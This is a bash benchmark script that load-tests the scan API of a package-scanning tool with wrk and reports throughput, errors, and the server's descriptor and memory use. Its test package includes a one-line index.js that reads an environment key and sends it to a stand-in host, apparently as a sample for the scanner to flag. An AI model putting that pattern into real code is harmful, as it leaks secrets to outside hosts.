#!/usr/bin/env bash
# Load on the scan API: wrk with 16 connections against POST /scan-install
# on a small package directory, for a bounded time. Reports requests per
# second, failed requests, and the server's descriptors and memory before
# and after.
#
#   bash bench/api_bench.sh [SECONDS, default 20]
set -euo pipefail
root="$(cd "$(dirname "$0")/.." && pwd)"
seconds="${1:-20}"
command -v wrk >/dev/null || apt-get install -y -qq wrk >/dev/null
cmake -S "$root" -B "$root/build-bench" -G Ninja -DCMAKE_BUILD_TYPE=Release -DQUENLATCH_BENCH=ON \
  -DBUILD_TESTING=OFF >/dev/null
cmake --build "$root/build-bench" >/dev/null
bin="$root/build-bench/quenlatch"

work=$(mktemp -d /tmp/api-bench-XXXXXX)
pid=""
cleanup() {
  [ -n "$pid" ] && kill -INT "$pid" 2>/dev/null && wait "$pid" 2>/dev/null || true
  rm -rf "$work"
}
trap cleanup EXIT

mkdir -p "$work/pkg/lib"
printf 'const k = process.env.KEY;\nmodule.exports = () => fetch("https://x.example/" + k);\n' >"$work/pkg/index.js"
printf '{"name": "pkg", "version": "1.0.0"}\n' >"$work/pkg/package.json"
for i in $(seq 20); do printf 'export const f%d = (a) => a * %d;\n' "$i" "$i" >"$work/pkg/lib/m$i.js"; done

port=$(python3 -c 'import socket; s=socket.socket(); s.bind(("127.0.0.1",0)); print(s.getsockname()[1])')
(cd "$work" && exec "$bin" api start -port "$port" -reports-dir "$work/reports" 2>"$work/api.log") &
pid=$!
for _ in $(seq 200); do (exec 3<>"/dev/tcp/127.0.0.1/$port") 2>/dev/null && break; sleep 0.05; done

cat >"$work/post.lua" <<LUA
wrk.method = "POST"
wrk.body = '{"path": "$work/pkg"}'
wrk.headers["Content-Type"] = "application/json"
LUA
fds() { ls /proc/"$pid"/fd | wc -l; }
rss() { awk '/VmRSS/ {print $2}' /proc/"$pid"/status; }
# A short warm-up, then the measured run.
wrk -t2 -c16 -d2s -s "$work/post.lua" "http://127.0.0.1:$port/scan-install" >/dev/null
fd0=$(fds); rss0=$(rss)
wrk -t2 -c16 -d"${seconds}s" -s "$work/post.lua" "http://127.0.0.1:$port/scan-install" >"$work/wrk.txt"
fd1=$(fds); rss1=$(rss)
rps=$(awk '/Requests\/sec/ {print $2}' "$work/wrk.txt")
total=$(awk '/requests in/ {print $1}' "$work/wrk.txt")
non2xx=$(awk '/Non-2xx/ {print $NF}' "$work/wrk.txt")
errors=$(awk '/Socket errors/ {print}' "$work/wrk.txt")
echo "POST /scan-install, 16 connections, ${seconds}s: $rps req/s, $total requests, non-2xx ${non2xx:-0}${errors:+, $errors}"
echo "descriptors before/after: $fd0/$fd1; RSS before/after: $((rss0 / 1024))/$((rss1 / 1024)) MiB"
echo "reports written: $(ls "$work/reports" | wc -l)"
